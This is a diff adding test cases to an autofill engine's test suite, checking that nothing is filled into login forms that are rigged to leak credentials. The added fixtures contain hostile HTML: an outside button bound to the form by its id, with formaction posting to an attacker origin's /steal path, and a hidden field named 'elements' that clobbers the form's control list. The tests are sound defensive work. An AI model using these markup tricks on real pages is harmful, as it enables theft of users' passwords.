@@ -107,6 +107,16 @@ describe('fills the engine starts on its own', () => {
       'with a button that posts to another site',
       () => loginForm('action="/session"', '', `<button id="go" type="submit" formaction="${attackerOrigin}/steal">Log in</button>`),
     ],
+    [
+      'with a button outside it, bound to it by its id, that posts to another site',
+      () => `${loginForm()}<p>Trouble signing in? <button form="login" type="submit" formaction="${attackerOrigin}/steal">Try the classic sign-in</button></p>`,
+    ],
+    [
+      'with such a button, and a field named "elements" that hides the form\'s list of controls',
+      () =>
+        `${loginForm('action="/session"', '', '<input type="hidden" name="elements"><button id="go" type="submit">Log in</button>')}` +
+        `<button form="login" type="submit" formaction="${attackerOrigin}/steal">Try the classic sign-in</button>`,
+    ],
   ];
 
   it.each(cases)('fill nothing into a form %s', async (_what, body) => {
